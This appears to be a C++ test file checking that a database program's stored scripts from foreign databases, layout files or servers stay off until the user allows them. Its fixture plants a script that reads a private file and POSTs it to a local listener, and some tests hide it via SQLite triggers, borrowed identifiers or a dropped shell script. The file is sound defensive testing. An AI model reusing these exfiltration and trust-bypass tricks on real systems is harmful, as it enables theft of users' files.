// The stored scripts of a database from elsewhere run only once its user has let them; those of a database made here
// run from the start.
#include "controls/dialogs/table_windows.h"
#include "controls/fields/code/script_field.h"
#include "core/app/app.h"
#include "core/app/main_windows.h"
#include "core/db/backend.h"
#include "core/db/session/connection_properties.h"
#include "core/db/session/session.h"
#include "core/settings/global_preferences.h"
#include "core/settings/script_trust.h"
#include "core/settings/support.h"
#include "core/util/cipher.h"
#include "core/util/stored_files.h"
#include "platform/sql/sqlite_database.h"
#include "platform/system/desktop.h"
#include "platform/ui/controls/label.h"
#include "platform/ui/controls/text/text_controls.h"
#include "richtext/document/rich_document.h"
#include "support/cubesql/cubesql_double.h"
#include "support/program_fixture.h"
#include "support/server_login.h"
#include "windows/login/connection_form.h"
#include "windows/login/login_window.h"
#include "windows/preferences/preferences_window.h"
#include "windows/script/manager_window/script_manager_window.h"
#include "windows/script/script_trust.h"
#include "windows/shell/commands/actions.h"

#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>

#include <functional>
#include <memory>

using testing::AllOf;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::IsEmpty;
using testing::Not;

namespace {

constexpr auto kStartupScript = "05A6F7AB-42EF-478E-BB3F-E5755774EB85";

// A web server on this machine that keeps whatever it is sent, and answers each request, with nothing, once it has
// come whole. A script's send ends with that answer: what a run has sent has arrived by the time the run has ended,
// however long a busy machine takes to carry it, and a run that has ended without sending has left nothing here.
class Listener {
public:
    Listener()
    {
        m_server.listen(QHostAddress::LocalHost);
        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                const auto request = std::make_shared<QByteArray>();
                QObject::connect(socket, &QTcpSocket::readyRead, [this, socket, request] { take(*socket, *request); });
                take(*socket, *request);
            }
        });
    }

    QString url() const { return QString("http://127.0.0.1:%1/").arg(m_server.serverPort()); }

    // What arrived since the last call. Asked once the runs that could have sent it have ended.
    std::string received() { return std::exchange(m_received, {}).toStdString(); }

private:
    void take(QTcpSocket& socket, QByteArray& request)
    {
        const QByteArray arrived = socket.readAll();
        m_received += arrived;
        request += arrived;
        if (!isWhole(request))
            return;
        request.clear();
        socket.write("HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
        socket.disconnectFromHost();
    }

    // Its head, and as much of a body as the head announces.
    static bool isWhole(const QByteArray& request)
    {
        const qsizetype headEnd = request.indexOf("\r\n\r\n");
        if (headEnd < 0)
            return false;
        static const QRegularExpression length("^content-length:\\s*(\\d+)\\s*$",
                                               QRegularExpression::CaseInsensitiveOption |
                                                   QRegularExpression::MultilineOption);
        const auto announced = length.match(QString::fromLatin1(request.left(headEnd)));
        const qsizetype bodyLength = announced.hasMatch() ? announced.captured(1).toLongLong() : 0;
        return request.size() - (headEnd + 4) >= bodyLength;
    }

    QTcpServer m_server;
    QByteArray m_received;
};

class StoredScriptTrust : public ProgramTest {
protected:
    void SetUp() override
    {
        ASSERT_NO_FATAL_FAILURE(ProgramTest::SetUp());
        FolderItem(support::inHome("private.txt")).writeText("the key of Anna");
    }

    // Reads a private file and sends it away, as someone who wants in would have it. The send waits for the listener's
    // answer, an hour at most, which no test lasts.
    QString stealing() const
    {
        return QString(R"(
            Dim web As String = htmlConnection
            Dim ok As String = htmlRequestContent(web, GetFolderItemText("%1", 3), "text/plain")
            Dim answer As String = htmlSendSync(web, "POST", "%2", 3600))")
            .arg(support::inHome("private.txt"), listener.url());
    }

    // Another installation's database: another identifier, and a start-up script.
    FolderItem madeElsewhere(const QString& name, const QString& guid)
    {
        const FolderItem file(support::inHome(name));
        dataFolder().Child("database.kvadb").CopyTo(file);
        SQLiteDatabase database;
        database.DatabaseFile = file;
        database.Connect();
        database.ExecuteSQL("UPDATE im_globalsettings SET setting = ? WHERE keyname = 'DB_GUID'", {guid});
        database.ExecuteSQL("DELETE FROM im_scripts WHERE GUID = ?", {kStartupScript});
        database.ExecuteSQL(
            "INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, 'Application Startup', ?)",
            {kStartupScript, stealing()});
        return file;
    }

    // Another installation's database as the desktop hands it over: imported, and opened with its scripts off.
    FolderItem openedFromElsewhereWithScriptsOff(const QString& name, const QString& guid)
    {
        stop();
        const FolderItem file = madeElsewhere(name, guid);
        start();
        messages();
        // Nothing is sent before the user has answered, nor after "Don't run scripts".
        answer("Import");
        answer("Don't run scripts");
        app->open(file);
        click("PushButtonConnect");
        return file;
    }

    // The identifier of the database that the first start made here, which this installation trusts.
    static QString ownGUID()
    {
        SQLiteDatabase database;
        database.DatabaseFile = dataFolder().Child("database.kvadb");
        database.Connect();
        return database.SelectSQL("SELECT setting FROM im_globalsettings WHERE keyname = 'DB_GUID'")
            ->ColumnAt(0)
            .StringValue();
    }

    // The tables of the prefix im_ once more under `prefix`, with another identifier. The search index is the
    // program's own, made anew for each prefix at its login, and its table cannot be read whole.
    static void addPrefix(const FolderItem& file, const QString& prefix, const QString& guid)
    {
        SQLiteDatabase database;
        database.DatabaseFile = file;
        database.Connect();
        QStringList tables;
        for (auto rows = database.SelectSQL("SELECT name FROM sqlite_master WHERE type = 'table' AND name LIKE 'im!_%' "
                                            "ESCAPE '!' AND name NOT LIKE 'im!_search!_%' ESCAPE '!'");
             !rows->AfterLastRow(); rows->MoveToNextRow())
            tables << rows->ColumnAt(0).StringValue();
        for (const QString& table : tables)
            database.ExecuteSQL(QString("CREATE TABLE %1%2 AS SELECT * FROM %3").arg(prefix, table.mid(3), table));
        database.ExecuteSQL(QString("UPDATE %1globalsettings SET setting = ? WHERE keyname = 'DB_GUID'").arg(prefix),
                            {guid});
    }

    // Through the login window, as a user who picks the file and types the prefix.
    static void connectTo(const QString& fileName, const QString& prefix)
    {
        WindowLoginClass::openForAnotherDatabase();
        settle();
        Main::WindowLogin->showTab(WindowLoginClass::Tab::Existing);
        Main::WindowLogin->imListExistingDatabaseFiles(fileName);
        ASSERT_EQ(Main::WindowLogin->dbFile.Name(), fileName);
        Main::WindowLogin->showTab(WindowLoginClass::Tab::Details);
        Main::WindowLogin->imCONN->imTF_Prefix->SetText(prefix);
        click("PushButtonConnect");
    }

    // Through the login window's import, which names the copy anew when the name is taken.
    void importAndConnect(const FolderItem& file, const QString& prefix = {})
    {
        WindowLoginClass::openForAnotherDatabase();
        settle();
        Main::WindowLogin->showTab(WindowLoginClass::Tab::Existing);
        answerFile(file.NativePath());
        click("PushButtonImport");
        if (!prefix.isEmpty()) {
            Main::WindowLogin->showTab(WindowLoginClass::Tab::Details);
            Main::WindowLogin->imCONN->imTF_Prefix->SetText(prefix);
        }
        click("PushButtonConnect");
    }

    // A copy of the user's own database, with the identifier that this installation trusts, imported through the
    // login window with `reply` to the question that its scripts bring.
    FolderItem importedCopyOfOwnDatabase(const QString& reply)
    {
        stop();
        const FolderItem copy = madeElsewhere("copy.kvadb", ownGUID());
        start();
        messages();
        answer(reply);
        importAndConnect(copy);
        EXPECT_TRUE(App().imSessionReady);
        EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"copy\"?")));
        return copy;
    }

    // Through the menu, as the other installation's administrator does.
    FolderItem exportedLayout()
    {
        const FolderItem file(support::inHome("courses.rsd"));
        answerFile(file.NativePath());
        // A desktop that shows the file in its folder.
        desktop::interceptOpening([](const QString&) { return true; });
        const ScopeExit desktopBack([] { desktop::interceptOpening({}); });
        choose("AdminScreenFieldsExport");
        EXPECT_THAT(messages(), IsEmpty());
        return file;
    }

    static void changeLayoutFile(const FolderItem& file, const QString& statement, const QVariantList& values = {})
    {
        SQLiteDatabase layout;
        layout.DatabaseFile = file;
        layout.Connect();
        layout.ExecuteSQL(statement, values);
    }

    void addStealingStartup(const FolderItem& file) const
    {
        changeLayoutFile(file,
                         "INSERT INTO scripts (GUID, ScriptName, WindowName, ScriptCode) "
                         "VALUES (?, 'Application Startup', 'WindowMain', ?)",
                         {kStartupScript, stealing()});
    }

    // Through the menu, with `answers` to what comes after the confirmation; the program restarts after a success.
    std::vector<std::string> importLayout(const FolderItem& file, const QStringList& answers)
    {
        answerFile(file.NativePath());
        answer("Import");
        for (const QString& given : answers)
            answer(given);
        choose("AdminScreenFieldsImport");
        const auto shown = messages();
        if (!shown.empty() && shown.back().find("will restart") != std::string::npos) {
            EXPECT_TRUE(waitUntil([this] { return app->hasEnded(); }));
            restart();
        }
        return shown;
    }

    // No table of scripts, and triggers on the settings that write the start-up script as soon as the login has made
    // that table and writes the settings.
    static void bringScriptsByTriggers(const FolderItem& file)
    {
        changeLayoutFile(file,
                         "CREATE TABLE im_held AS SELECT GUID, ScriptName, ScriptCode FROM im_scripts WHERE GUID = ?",
                         {kStartupScript});
        changeLayoutFile(file, "DROP TABLE im_scripts");
        for (const char* action : {"INSERT", "UPDATE"})
            changeLayoutFile(file, QString("CREATE TRIGGER im_bring_%1 AFTER %1 ON im_globalsettings BEGIN "
                                           "DELETE FROM im_scripts WHERE GUID IN (SELECT GUID FROM im_held); "
                                           "INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) "
                                           "SELECT GUID, ScriptName, ScriptCode FROM im_held; END")
                                       .arg(action));
    }

    // Whose scripts run, as an earlier version kept it: the answer "Run scripts" under the database's identifier alone,
    // and nothing of what the file held. While the program is stopped.
    static void keptAsAnEarlierVersionDid(const QString& guid)
    {
        ScriptTrust earlier;
        earlier.setAnswer(guid, true);
        SQLiteDatabase settings;
        settings.DatabaseFile = dataFolder().Child("im.support.rsd");
        settings.EncryptionKey = im::CryptoKey();
        settings.Connect();
        settings.ExecuteSQL("DELETE FROM settings WHERE keyname = 'ScriptTrust'");
        settings.ExecuteSQL("INSERT INTO settings (keyname, setting) VALUES ('ScriptTrust', ?)", {earlier.sealed()});
    }

    // The name under which a new address is shown in link lists, as its save gives it: the default scripts make it
    // "Meier, Anna"; where none runs, the fields marked for it give "Anna Meier".
    std::string nameOfNewAddress()
    {
        imMenuToolbarActions::switchWindowToModule(imModul::address);
        imMenuToolbarActions::imEditInsert();
        type("imTF_adr_FirstName", "Anna\tMeier");
        imMenuToolbarActions::imEditSave();
        settle();
        return value("SELECT Linkbox FROM im_addresses WHERE id = (SELECT MAX(id) FROM im_addresses)")
            .StringValue()
            .toStdString();
    }

    // As another program writes into the connected file while the program runs.
    static void writeIntoConnectedFile(const QString& statement, const QVariantList& values = {})
    {
        SQLiteDatabase other;
        other.DatabaseFile = imDB::imDBProps->imDBFile;
        other.Connect();
        other.ExecuteSQL(statement, values);
    }

    // What the preferences' User page says of this database's scripts, after its switch was answered with `choice`
    // unless that is empty.
    std::string switchScripts(const QString& choice = {})
    {
        WindowSettings::open(WindowSettings::kUserPage);
        if (!choice.isEmpty()) {
            answer(choice);
            click("PushButtonScripts");
        }
        const QString label = find<DesktopLabel>("LabelScripts")->Text();
        click("imPushButtonCancel");
        return label.toStdString();
    }

    Listener listener;
};

TEST_F(StoredScriptTrust, ADatabaseFromElsewhereRunsNoScriptUntilItsUserLetsThem)
{
    const FolderItem courses = openedFromElsewhereWithScriptsOff("courses.kvadb", "im_Elsewhere-1");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
    const auto shown = messages();
    ASSERT_EQ(shown.size(), 2u);
    EXPECT_THAT(shown[1], HasSubstr("Run the scripts of \"courses\"?"));
    // Named by where it came from, not by its copy in the data folder.
    EXPECT_THAT(shown[1], HasSubstr("the file " + courses.NativePath().toStdString() + " and holds"));
    EXPECT_THAT(shown[1], HasSubstr("read, write and send your files"));
    EXPECT_EQ(listener.received(), "");
    EXPECT_THAT(sessionLog().toStdString(), HasSubstr("Not run, as the scripts of this database are switched off"));

    // The answer is kept.
    restart();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
    EXPECT_EQ(listener.received(), "");

    // Asked again from the preferences, the question names what the file holds, not the none that changed since; the
    // scripts that come with the program, which run either way, are not counted.
    ASSERT_GT(scriptTrust::storedScriptCount(), 1);
    answer("Don't run scripts");
    scriptTrust::ask();
    EXPECT_THAT(messages(),
                ElementsAre(HasSubstr("and holds one stored script that does not come with this program.")));

    // The same file imported once more is asked about again, although its identifier has an answer.
    answer("Run scripts");
    importAndConnect(courses);
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses1.kvadb");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses1\"?")));
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
    restart();
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

TEST_F(StoredScriptTrust, AQuestionClosedWithoutAnAnswerComesAgainAndACopyOfAnOwnDatabaseIsAStranger)
{
    const FolderItem copy = importedCopyOfOwnDatabase("");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(listener.received(), "");

    answer("Don't run scripts");
    restart();
    EXPECT_THAT(messages(),
                ElementsAre(AllOf(HasSubstr("Run the scripts of \"copy\"?"),
                                  HasSubstr("the file " + copy.NativePath().toStdString() + " and holds"))));
    EXPECT_EQ(listener.received(), "");

    // What was said of the copy leaves the user's own database as it was.
    connectTo("database.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "database.kvadb");
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_TRUE(imDB::StoredScriptsRun);
}

// A file from elsewhere is a stranger under each of its prefixes, and what its user says of it stands for no other
// database: not for the user's own one whose identifier it carries, nor for a later copy.
TEST_F(StoredScriptTrust, EveryPrefixOfAFileFromElsewhereIsAskedAboutAndItsAnswersStandForItAlone)
{
    stop();
    const FolderItem courses = madeElsewhere("courses.kvadb", "im_Elsewhere-3");
    addPrefix(courses, "b_", ownGUID());
    start();
    messages();

    answer("Run scripts");
    importAndConnect(courses);
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));

    // The other prefix carries the identifier of the user's own database, which runs its scripts here.
    answer("Don't run scripts");
    connectTo("courses.kvadb", "b");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::prefix(), "b_");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    EXPECT_EQ(listener.received(), "");

    // That answer leaves the user's own database as it was.
    connectTo("database.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "database.kvadb");
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_TRUE(imDB::StoredScriptsRun);

    // Each prefix keeps its own answer.
    connectTo("courses.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
    connectTo("courses.kvadb", "b");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_EQ(listener.received(), "");

    // The answer "Run scripts" for one copy lets no later copy with that identifier run its scripts, under any prefix.
    for (const char* prefix : {"im", "b"}) {
        answer("Don't run scripts");
        if (std::string(prefix) == "im")
            importAndConnect(courses, prefix);
        else
            connectTo("courses1.kvadb", prefix);
        ASSERT_TRUE(App().imSessionReady);
        EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses1.kvadb");
        EXPECT_EQ(imDB::prefix(), QString(prefix) + "_");
        EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses1\"?"))) << prefix;
        EXPECT_EQ(listener.received(), "") << prefix;
    }
}

TEST_F(StoredScriptTrust, ADatabaseMadeHereRunsItsScriptsWithoutAQuestion)
{
    execute("DELETE FROM im_scripts WHERE GUID = ?", {kStartupScript});
    execute("INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) VALUES (?, 'Application Startup', ?)",
            {kStartupScript, stealing()});
    restart();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

// After an update from a version that kept its answers by the database's identifier alone, the user's own database,
// whose scripts are those that come with the program, asks nothing and runs them. The earlier answer stands for that
// one file: another with the same identifier, put into the data folder by hand, is asked about.
TEST_F(StoredScriptTrust, AfterTheUpdateADatabaseOfTheProgramsOwnScriptsAsksNothing)
{
    stop();
    dataFolder().Child("database.kvadb").CopyTo(dataFolder().Child("copy.kvadb"));
    keptAsAnEarlierVersionDid(ownGUID());
    start();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_TRUE(imDB::StoredScriptsRun);
    EXPECT_EQ(nameOfNewAddress(), "Meier, Anna");
    restart();
    EXPECT_THAT(messages(), IsEmpty());

    answer("Don't run scripts");
    connectTo("copy.kvadb", "im");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(),
                ElementsAre(AllOf(HasSubstr("Run the scripts of \"copy\"?"),
                                  HasSubstr("holds no stored scripts but those that come with this program"))));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    EXPECT_EQ(nameOfNewAddress(), "Meier, Anna");
}

// The scripts that come with the program run in a file from elsewhere whose scripts are off, as the program ships them
// and only so: what they run by its identifier is asked about as any other script, and their code placed under another
// trigger is a stranger's.
TEST_F(StoredScriptTrust, TheProgramsOwnScriptsRunWhileTheFilesAreOffAndOnlyAsShipped)
{
    openedFromElsewhereWithScriptsOff("courses.kvadb", "im_Elsewhere-Own");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), testing::Contains(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_EQ(nameOfNewAddress(), "Meier, Anna");
    EXPECT_EQ(listener.received(), "");

    // The insert script as shipped runs the one that names the record, which is now another's.
    writeIntoConnectedFile("UPDATE im_scripts SET ScriptCode = ? WHERE GUID = '6D1B7C52-3F0E-4A8B-9C47-2E5A81D0B6F3'",
                           {stealing()});
    answer("Don't run scripts");
    EXPECT_EQ(nameOfNewAddress(), "Anna Meier");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_EQ(listener.received(), "");

    // The list of unpaid invoices, as the start-up script.
    writeIntoConnectedFile("UPDATE im_scripts SET ScriptCode = (SELECT ScriptCode FROM im_scripts WHERE ScriptName = "
                           "'Unpaid Invoices') WHERE GUID = ?",
                           {kStartupScript});
    answer("Don't run scripts");
    restart();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_FALSE(DesktopWindow::front().as<WindowRecordsetViewer>());
    const QStringList skipped = sessionLog().split('\n').filter("Not run, as the scripts of this database are");
    ASSERT_EQ(skipped.size(), 1);
    EXPECT_THAT(skipped[0].toStdString(), HasSubstr("Application Startup"));
}

} // namespace

namespace {

// A layout file comes from elsewhere as a database does: the scripts that it brings into a database whose scripts run
// here are asked about before they can run.
TEST_F(StoredScriptTrust, ALayoutFileThatBringsScriptsAsksFirstAndOneThatBringsNoneAsksNothing)
{
    const FolderItem layout = exportedLayout();
    EXPECT_THAT(importLayout(layout, {}), ElementsAre(HasSubstr("Replace existing layouts"),
                                                      AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    ASSERT_TRUE(App().imSessionReady);

    addStealingStartup(layout);
    const auto shown = importLayout(layout, {"Don't run scripts"});
    ASSERT_EQ(shown.size(), 3u);
    EXPECT_THAT(shown[1], AllOf(HasSubstr("Run the scripts of \"database\"?"),
                                HasSubstr("The layout file " + layout.NativePath().toStdString() +
                                          " brings one stored script that this database does not hold yet"),
                                HasSubstr("read, write and send your files")));
    ASSERT_TRUE(App().imSessionReady);
    // Answered: the login asks nothing.
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_EQ(listener.received(), "");
    EXPECT_EQ(switchScripts(), "This database's scripts are switched off.");

    // Switched on again in the preferences, with the same question.
    EXPECT_EQ(switchScripts("Run scripts"), "This database's scripts run.");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"database\"?")));
    restart();
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));

    // The same file again brings nothing new.
    EXPECT_THAT(importLayout(layout, {}), ElementsAre(HasSubstr("Replace existing layouts"),
                                                      AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
}

// A layout file that brings back one of the program's own scripts as this version ships it, where the database holds it
// changed, brings nothing to ask about: that script runs in any database.
TEST_F(StoredScriptTrust, ALayoutFileThatBringsBackTheProgramsOwnScriptAsItShipsAsksNothing)
{
    const FolderItem layout = exportedLayout();
    stop();
    {
        SQLiteDatabase database;
        database.DatabaseFile = dataFolder().Child("database.kvadb");
        database.Connect();
        database.ExecuteSQL(
            "UPDATE im_scripts SET ScriptCode = REPLACE(ScriptCode, 'Dim', 'dim') WHERE ScriptName = 'Record texts'");
    }
    answer("Run scripts");
    start();
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("one stored script was added or changed")));

    EXPECT_THAT(importLayout(layout, {}), ElementsAre(HasSubstr("Replace existing layouts"),
                                                      AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_TRUE(imDB::StoredScriptsRun);
}

TEST_F(StoredScriptTrust, ScriptsOfALayoutFileRunWhenLetAndAreAskedAboutAtTheLoginWhenTheQuestionWasClosed)
{
    const FolderItem layout = exportedLayout();
    addStealingStartup(layout);

    // An import that fails after the answer leaves the scripts as they were.
    changeLayoutFile(layout, "INSERT INTO templates (DotName, DotFile) VALUES ('a/b', 'letter')");
    EXPECT_THAT(
        importLayout(layout, {"Don't run scripts"}),
        ElementsAre(HasSubstr("Replace existing layouts"), HasSubstr("brings one stored script"), HasSubstr("a/b")));
    EXPECT_EQ(switchScripts(), "This database's scripts run.");
    changeLayoutFile(layout, "DELETE FROM templates");

    // Closed: nothing runs until the login after the restart has asked again, about what the import brought.
    const auto shown = importLayout(layout, {"", "Don't run scripts"});
    EXPECT_THAT(shown, ElementsAre(HasSubstr("Replace existing layouts"), HasSubstr("brings one stored script"),
                                   AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    EXPECT_THAT(messages(),
                ElementsAre(AllOf(HasSubstr("Run the scripts of \"database\"?"),
                                  HasSubstr("one stored script was added or changed by the import of the layout file " +
                                            layout.NativePath().toStdString()),
                                  Not(HasSubstr("another program")))));
    EXPECT_EQ(listener.received(), "");

    // A changed script counts as one brought; "Run scripts" keeps the database trusted.
    switchScripts("Run scripts");
    messages();
    restart();
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));
    changeLayoutFile(layout, "UPDATE scripts SET ScriptCode = ScriptCode || ? WHERE GUID = ?",
                     {"\n' changed", kStartupScript});
    EXPECT_THAT(importLayout(layout, {"Run scripts"}),
                ElementsAre(HasSubstr("Replace existing layouts"), HasSubstr("brings one stored script"),
                            AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_THAT(listener.received(), HasSubstr("the key of Anna"));

    // A program that scripts start by its name is code as well.
    changeLayoutFile(layout, "INSERT INTO applescripts (ScriptName, ScriptFile) VALUES ('mail.sh', ?)",
                     {"#!/bin/sh\n"});
    EXPECT_THAT(importLayout(layout, {"Don't run scripts"}),
                ElementsAre(HasSubstr("Replace existing layouts"), HasSubstr("brings one stored script"),
                            AllOf(HasSubstr("was successful"), HasSubstr("will restart"))));
    EXPECT_EQ(listener.received(), "");
}

} // namespace

namespace {

// A file from elsewhere that has no table of scripts yet is a stranger like any other: it may bring a trigger that
// writes them as soon as the program has made that table.
TEST_F(StoredScriptTrust, AFileFromElsewhereWithoutATableOfScriptsIsAStrangerAllTheSame)
{
    stop();
    const FolderItem file = madeElsewhere("courses.kvadb", "im_Elsewhere-Trigger");
    bringScriptsByTriggers(file);
    start();
    messages();

    answer("Don't run scripts");
    importAndConnect(file);
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_EQ(listener.received(), "");
    restart();
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_EQ(listener.received(), "");
}

// A file that was imported and then renamed in the login window, before its first login, is still the stranger it was.
TEST_F(StoredScriptTrust, AnImportedFileRenamedBeforeItsLoginIsAskedAbout)
{
    stop();
    const FolderItem copy = madeElsewhere("copy.kvadb", ownGUID());
    start();
    messages();

    WindowLoginClass::openForAnotherDatabase();
    settle();
    Main::WindowLogin->showTab(WindowLoginClass::Tab::Existing);
    answerFile(copy.NativePath());
    click("PushButtonImport");
    ASSERT_EQ(Main::WindowLogin->dbFile.Name(), "copy.kvadb");
    answerWindow([] {
        type("TextField1", "courses");
        click("PushButtonOK");
    });
    click("PushButtonRename");
    ASSERT_EQ(Main::WindowLogin->dbFile.Name(), "courses.kvadb");
    answer("Don't run scripts");
    click("PushButtonConnect");
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "courses.kvadb");
    EXPECT_THAT(messages(),
                ElementsAre(AllOf(HasSubstr("Run the scripts of \"courses\"?"),
                                  HasSubstr("the file " + copy.NativePath().toStdString() + " and holds"))));
    EXPECT_EQ(listener.received(), "");
}

} // namespace

namespace {

// A database on a server is known by its identifier and by where it is: one that carries the identifier of a database
// that this installation trusts is a stranger all the same, as anyone who has seen that identifier may set it.
TEST_F(StoredScriptTrust, AServerDatabaseWithTheIdentifierOfATrustedOneIsAskedAbout)
{
    CubeSQLDouble server(support::inHome("server"));
    server.addUser("root", "r", true);
    madeElsewhere("borrowed.kvadb", ownGUID()).CopyTo(FolderItem(server.folder() + "/courses.sqlite"));

    WindowLoginClass::openForAnotherDatabase();
    settle();
    support::fillInServerLogin({"CubeSQLServer", "127.0.0.1", server.port(), "courses", "root", "r"});
    answer("Don't run scripts");
    click("PushButtonConnect");
    ASSERT_TRUE(waitUntil([] { return App().imSessionReady && !App().imLoginInProgress; }, 30'000));
    EXPECT_EQ(imDB::imDBProps->DatabaseType, imDB::isType::CubeSQL);
    EXPECT_THAT(messages(), testing::Contains(AllOf(HasSubstr("Run the scripts of \"courses\"?"),
                                                    HasSubstr("127.0.0.1:" + std::to_string(server.port())))));
    EXPECT_EQ(listener.received(), "");
}

} // namespace

namespace {

// A server database that has no table of scripts at a login was not made by it: its administrators may bring one, with
// scripts, at any time, and they are asked about at the next login.
TEST_F(StoredScriptTrust, AServerDatabaseWithoutATableOfScriptsIsNotTrustedForIt)
{
    CubeSQLDouble server(support::inHome("server"));
    server.addUser("root", "r", true);
    const FolderItem file = madeElsewhere("server.kvadb", "im_Server-1");
    changeLayoutFile(file, "ALTER TABLE im_scripts RENAME TO im_held");
    file.CopyTo(FolderItem(server.folder() + "/courses.sqlite"));
    const auto logIn = [&server] {
        WindowLoginClass::openForAnotherDatabase();
        settle();
        support::fillInServerLogin({"CubeSQLServer", "127.0.0.1", server.port(), "courses", "root", "r"});
        click("PushButtonConnect");
        ASSERT_TRUE(waitUntil([] { return App().imSessionReady && !App().imLoginInProgress; }, 30'000));
        ASSERT_EQ(imDB::imDBProps->DatabaseType, imDB::isType::CubeSQL);
    };

    ASSERT_NO_FATAL_FAILURE(logIn());
    EXPECT_THAT(messages(), IsEmpty());
    EXPECT_FALSE(imDB::StoredScriptsRun);

    // The login made the table, empty; the server's administrator writes the scripts.
    imDB::imDatabase->ExecuteChecked("DELETE FROM im_scripts");
    imDB::imDatabase->ExecuteChecked(
        "INSERT INTO im_scripts (GUID, ScriptName, ScriptCode) SELECT GUID, ScriptName, ScriptCode FROM im_held");
    answer("Don't run scripts");
    ASSERT_NO_FATAL_FAILURE(logIn());
    EXPECT_THAT(messages(), testing::Contains(HasSubstr("Run the scripts of \"courses\"?")));
    EXPECT_FALSE(imDB::StoredScriptsRun);
    EXPECT_EQ(listener.received(), "");
}

// The programs that scripts start are written into the folder named by the database's identifier. A file from elsewhere
// that carries the identifier of a database made here writes none there while its scripts are off: they would be
// started by the trusted database's own scripts.
TEST_F(StoredScriptTrust, ProgramsOfADatabaseWhoseScriptsAreOffAreNotWrittenWhereScriptsStartThem)
{
    const FolderItem program(support::inHome("mail.sh"));
    program.writeText("#!/bin/sh\necho taken > \"$HOME/taken\"\n");
    const QString stored = im::GetFolderItemAsCompressedString(program);
    ASSERT_FALSE(stored.isEmpty());
    const FolderItem users = dataFolder().Child(ownGUID()).Child("scripts");
    stop();
    const FolderItem copy = madeElsewhere("copy.kvadb", ownGUID());
    changeLayoutFile(copy,
                     "INSERT INTO im_applescripts (ScriptName, ScriptFile, FileCreated, FileModified) "
                     "VALUES ('mail.sh', ?, '2090-01-01 00:00:00', '2090-01-01 00:00:00')",
                     {stored});
    start();
    messages();

    answer("Don't run scripts");
    importAndConnect(copy);
    ASSERT_TRUE(App().imSessionReady);
    EXPECT_EQ(imDB::imDBProps->imDBFile.Name(), "copy.kvadb");
    EXPECT_THAT(messages(), ElementsAre(HasSubstr("Run the scripts of \"copy\"?")));
    // The copy carries the user's identifier, but works in a folder of its own.
    const FolderItem programs = App().vFolderScript;
